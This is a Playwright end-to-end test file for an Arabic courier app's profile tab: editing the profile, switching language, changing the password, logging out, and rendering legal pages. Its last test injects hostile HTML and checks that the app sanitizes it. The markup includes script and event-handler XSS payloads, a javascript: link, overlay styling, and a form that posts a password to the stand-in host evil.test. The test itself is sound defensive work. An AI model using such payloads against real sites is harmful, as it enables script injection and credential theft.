/*
 * Drives the profile tab of the signed-in shell against the running server: saving a name and
 * picture, switching the language, changing the password and logging out, and reading the legal
 * pages. Each test enters through openProfileTab, goes to a pushed screen with openMenu, and comes
 * back to check what the shell underneath now shows. The tests really change the courier's stored
 * data, password included, so the demo sign-in they begin with depends on the reset hook.
 */
import { expect, type Page, test } from '@playwright/test';
import { DEMO_EMAIL, DEMO_PASSWORD, devHeaders, route } from './support';

const NEW_PASSWORD = 'Fresh@2027';

const shell = (page: Page) => route(page, '/mainScreen');
const profileHeader = (page: Page) => shell(page).locator('.profile-header');
const snackBar = (page: Page) => page.locator('.snack-bar-host');

/**
 * Expects the sign-in form to be on screen already and does not wait for the result, so it serves
 * both the first sign-in and the one after logging out. Callers check for the shell themselves.
 * The exact match keeps longer labels containing the same words from matching too.
 */
async function signIn(page: Page, password: string) {
  const screen = route(page, '/authenticationScreen');
  await screen.getByLabel('البريد الإلكتروني').fill(DEMO_EMAIL);
  await screen.getByLabel('كلمة المرور', { exact: true }).fill(password);
  await screen.getByRole('button', { name: 'تسجيل الدخول' }).click();
}

/**
 * Works only while the demo password is valid. Waiting for the e-mail in the header means the
 * profile data has arrived before a test goes on, so later checks do not race the first load.
 */
async function openProfileTab(page: Page) {
  await page.goto('/');
  await route(page, '/onBoardingScreen').getByRole('button', { name: 'تسجيل الدخول' }).click();
  await signIn(page, DEMO_PASSWORD);
  await expect(shell(page).locator('.main-screen')).toBeVisible();
  await shell(page).getByRole('tab', { name: 'حسابي' }).click();
  await expect(profileHeader(page)).toBeVisible();
  await expect(profileHeader(page).locator('.profile-header-email')).toHaveText(DEMO_EMAIL);
}

/** Opens a line of the profile menu; the pushed screen is the only page shown. */
async function openMenu(page: Page, title: string, routeName: string) {
  // The title must be in the language the interface has at that moment: the language test passes
  // the Arabic title first and the English one on its second visit.
  await shell(page).locator('.profile-menu').getByRole('button', { name: title }).click();
  await expect(route(page, routeName)).toBeVisible();
}

/**
 * Waits until the screen is gone from the DOM, not just hidden, so the next step acts on the page
 * below. The button is looked up by its Arabic name even after the switch to English, so this
 * helper depends on that label staying the same.
 */
async function back(page: Page, from: string) {
  await route(page, from).getByRole('button', { name: 'رجوع' }).first().click();
  await expect(route(page, from)).toHaveCount(0);
}

// One database serves the whole run: every test starts from the demo data and leaves it so.
test.beforeEach(async ({ request }) => {
  // Checking the answer stops a test here when the reset fails, instead of letting it run on data
  // left by an earlier one.
  expect((await request.post('/__dev/reset', { headers: devHeaders(), data: {} })).ok()).toBe(true);
});
test.afterAll(async ({ request }) => {
  await request.post('/__dev/reset', { headers: devHeaders(), data: {} });
});

test.describe('profile', () => {
  test('a new name and picture are saved and shown in the profile and home headers', async ({ page }) => {
    await openProfileTab(page);
    await openMenu(page, 'ملفي الشخصي', '/editProfileScreen');
    const edit = route(page, '/editProfileScreen');
    await expect(edit.getByRole('textbox', { name: 'البريد الإلكتروني' })).toHaveValue(DEMO_EMAIL);

    await edit.getByRole('button', { name: 'الصورة الشخصية' }).click();
    // The wait starts before the click that opens the chooser; started afterwards, it could miss
    // the event and hang until the timeout.
    const chooser = page.waitForEvent('filechooser');
    await page.locator('[data-route="pictureSourceSheet"]').getByRole('button', { name: 'المعرض' }).click();
    await (await chooser).setFiles('public/assets/images/camera.png');
    // A blob address is the local preview of the chosen file, shown before the form is saved.
    await expect(edit.locator('.profile-image-circle img')).toHaveAttribute('src', /^blob:/);

    await edit.getByRole('textbox', { name: 'الاسم الأول' }).fill('سلمى');
    await edit.getByRole('textbox', { name: 'اسم العائلة' }).fill('النجار');
    await edit.getByRole('radio', { name: 'أنثى' }).check();
    await edit.getByRole('button', { name: 'حفظ التغييرات' }).click();
    await expect(snackBar(page)).toContainText('تم تحديث الملف الشخصي بنجاح');
    // Still on the edit screen, the form back with what was saved.
    await expect(edit.getByRole('textbox', { name: 'الاسم الأول' })).toHaveValue('سلمى');

    await back(page, '/editProfileScreen');
    await expect(profileHeader(page).locator('.profile-header-name')).toHaveText('سلمى النجار');
    const picture = profileHeader(page).locator('img');
    // After saving, the header must point to the stored upload rather than the blob preview, which
    // would not outlive the reload further down.
    await expect(picture).toHaveAttribute('src', /\/uploads\/.+\.png$/);
    // The uploaded picture really loads.
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);

    await shell(page).getByRole('tab', { name: 'الرئيسية' }).click();
    await expect(shell(page).getByTestId('home-name')).toHaveText('سلمى النجار');
    // Comparing with the address in the profile header shows that both headers follow the same
    // saved picture.
    await expect(shell(page).locator('.home-app-bar-photo img')).toHaveAttribute('src', (await picture.getAttribute('src'))!);

    // The server kept it: a reload shows the same courier.
    await page.reload();
    // No sign-in happens after the reload, so the stored session must bring the shell back by
    // itself. The app starts anew, hence the second tap on the tab.
    await shell(page).getByRole('tab', { name: 'حسابي' }).click();
    await expect(profileHeader(page).locator('.profile-header-name')).toHaveText('سلمى النجار');
  });

  test('the interface switches to English and back', async ({ page }) => {
    await openProfileTab(page);
    await openMenu(page, 'اللغة', '/languageScreen');
    const screen = route(page, '/languageScreen');
    await expect(screen.getByRole('combobox', { name: 'اللغة' })).toHaveValue('ar');

    // The accessible name of the box is translated along with the rest: it is found as "اللغة" up
    // to this choice and as "Language" right after it.
    await screen.getByRole('combobox', { name: 'اللغة' }).selectOption('en');
    await expect(screen.getByRole('heading', { name: 'Language' })).toBeVisible();
    await expect(screen.getByRole('combobox', { name: 'Language' })).toHaveValue('en');
    await back(page, '/languageScreen');
    await expect(profileHeader(page).getByRole('heading')).toHaveText('Profile');
    await expect(shell(page).locator('.profile-menu').getByRole('button', { name: 'My Profile' })).toBeVisible();
    // The bar, mounted all along, follows without a tap.
    await expect(shell(page).locator('.main-nav-bar .main-nav-label')).toHaveText(['Home', 'My Order', 'My Wallet', 'Profile']);

    // Locators are looked up again at each use, so the one made for the first visit also finds the
    // newly pushed language screen.
    await openMenu(page, 'Language', '/languageScreen');
    await screen.getByRole('combobox', { name: 'Language' }).selectOption('ar');
    await expect(screen.getByRole('heading', { name: 'اللغة' })).toBeVisible();
    await back(page, '/languageScreen');
    await expect(profileHeader(page).getByRole('heading')).toHaveText('حسابي');
    await expect(shell(page).locator('.profile-menu').getByRole('button', { name: 'ملفي الشخصي' })).toBeVisible();
    await expect(shell(page).locator('.main-nav-bar .main-nav-label')).toHaveText(['الرئيسية', 'طلباتي', 'محفظتي', 'حسابي']);
  });

  test('the password is changed, and the courier signs in with the new one after logging out through the dialog', async ({ page }) => {
    await openProfileTab(page);
    await openMenu(page, 'تغيير كلمة المرور', '/changePasswordScreen');
    const screen = route(page, '/changePasswordScreen');

    // The phone's rule refuses a common password before sending.
    await screen.getByLabel('كلمة المرور الجديدة', { exact: true }).fill('password1');
    await screen.getByRole('button', { name: 'إنشاء كلمة المرور' }).click();
    await expect(screen.locator('[data-field="password"] .change-password-error')).toHaveText('كلمة المرور هذه شائعة جداً، اختر غيرها');
    // Field messages of the server appear under their fields.
    await screen.getByLabel('كلمة المرور الجديدة', { exact: true }).fill(NEW_PASSWORD);
    // The current password is still empty at this point, which is what should bring up a message
    // under that field while the two new entries agree.
    await screen.getByLabel('تأكيد كلمة المرور', { exact: true }).fill(NEW_PASSWORD);
    await screen.getByRole('button', { name: 'إنشاء كلمة المرور' }).click();
    await expect(screen.locator('[data-field="current_password"] .change-password-error')).not.toBeEmpty();

    // All three fields are filled again, so this attempt does not depend on whether the form kept
    // its contents after the refusal.
    await screen.getByLabel('كلمة المرور الحالية', { exact: true }).fill(DEMO_PASSWORD);
    await screen.getByLabel('كلمة المرور الجديدة', { exact: true }).fill(NEW_PASSWORD);
    await screen.getByLabel('تأكيد كلمة المرور', { exact: true }).fill(NEW_PASSWORD);
    await screen.getByRole('button', { name: 'إنشاء كلمة المرور' }).click();
    // The screen closes itself on success, back on the profile tab.
    await expect(route(page, '/changePasswordScreen')).toHaveCount(0);
    await expect(profileHeader(page)).toBeVisible();
    await expect(snackBar(page)).not.toBeEmpty();

    // Cancel first: the dialog asks, and nothing happens.
    await shell(page).locator('.profile-menu').getByRole('button', { name: 'تسجيل الخروج' }).click();
    // The menu line and the dialog's confirm button carry the same text, so each click is scoped
    // to its own container. The locator is reused below when the dialog opens a second time.
    const dialog = route(page, 'logoutDialog');
    await expect(dialog.getByText('هل أنت متأكد أنك تريد تسجيل الخروج؟')).toBeVisible();
    await dialog.getByRole('button', { name: 'إلغاء' }).click();
    await expect(dialog).toHaveCount(0);
    await expect(profileHeader(page)).toBeVisible();

    await shell(page).locator('.profile-menu').getByRole('button', { name: 'تسجيل الخروج' }).click();
    await dialog.getByRole('button', { name: 'تسجيل الخروج' }).click();
    await expect(route(page, '/authenticationScreen')).toBeVisible();
    // Exactly one page may remain: the shell has to be removed from the stack, not left lying
    // under the sign-in form.
    await expect(page.locator('.route-page')).toHaveCount(1);

    // Getting in with the new password shows that the server stored the change, not just that the
    // screen closed.
    await signIn(page, NEW_PASSWORD);
    await expect(shell(page).locator('.main-screen')).toBeVisible();
  });

  test('both legal pages open from the menu, and the page HTML cannot run, style or lay itself over the app', async ({ page, request }) => {
    // Recording starts before the sign-in, so the check at the end covers the requests of the
    // whole test.
    const seen: string[] = [];
    page.on('request', (r) => seen.push(r.url()));
    await openProfileTab(page);

    await openMenu(page, 'الشروط والأحكام', '/termsConditionScreen');
    await expect(route(page, '/termsConditionScreen').locator('.legal-html')).toContainText('الشروط');
    await back(page, '/termsConditionScreen');

    // Harmless text is mixed with markup that has to be dropped. The script, the onerror handler,
    // the link and the svg handler each write their own number, 1 to 4, into the same window
    // property, so a failing check tells which one ran.
    const hostile = [
      '<h3>سياسة مختبرة</h3><p>نص آمن</p>',
      '<script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2">',
      '<a href="javascript:window.__ran = 3">رابط</a>',
      '<style>.app-root { display: none }</style>',
      '<div style="position: fixed; inset: 0; z-index: 999; background: red" class="route-dialog" id="root">غطاء</div>',
      '<dialog open>نافذة</dialog><form action="https://evil.test/steal"><input name="password"><button>أرسل</button></form>',
      '<img src="https://evil.test/pixel.gif" alt="خارجي"><img src="/assets/images/profile.png" alt="داخلي">',
      '<svg onload="window.__ran = 4"></svg><iframe src="https://evil.test/"></iframe>',
    ].join('');
    // Makes the server answer the privacy policy request with this markup. It must be set before
    // the page is opened from the menu.
    const injected = await request.post('/__dev/faults', {
      headers: devHeaders(),
      data: { path: 'home/privacy-policy', count: 1, status: 200, body: { data: { id: 1, lang_code: 'ar', description: hostile } } },
    });
    expect(injected.ok()).toBe(true);

    await openMenu(page, 'سياسة الخصوصية', '/privacyPolicyScreen');
    const html = route(page, '/privacyPolicyScreen').locator('.legal-html');
    // This wait must come first: count() does not retry, and the zero counts below would also hold
    // on a page that has not drawn its text yet.
    await expect(html).toContainText('نص آمن');
    // The script link is kept as text, without its address.
    await expect(html.getByText('رابط')).toBeVisible();
    expect(await html.locator('a[href]').count()).toBe(0);
    // Attributes are checked along with tags, because a kept class such as route-dialog would pick
    // up the app's own styling.
    expect(await html.locator('script, style, form, input, button, dialog, svg, iframe, [style], [class], [id]').count()).toBe(0);
    // Pictures only from the app itself (the handler-carrying one lost its handler); the outside one is gone.
    const pictures = await html
      .locator('img')
      .evaluateAll((imgs) => imgs.map((i) => [new URL((i as HTMLImageElement).src).origin, i.getAttribute('alt')]));
    // The src property gives the resolved address, so the relative "x" counts as the app's origin.
    // That picture has no alt text, hence the null in the first pair; the second is the inner
    // picture.
    const origin = new URL(page.url()).origin;
    expect(pictures).toEqual([
      [origin, null],
      [origin, 'داخلي'],
    ]);
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    // Nothing lies over the app: the page's own back button still takes the tap.
    await expect(page.locator('.app-root')).toBeVisible();
    // Playwright does not click a point covered by another element, so this tap fails if the
    // full-size fixed block kept its styling.
    await back(page, '/privacyPolicyScreen');
    expect(seen.filter((u) => u.includes('evil.test'))).toEqual([]);
  });
});
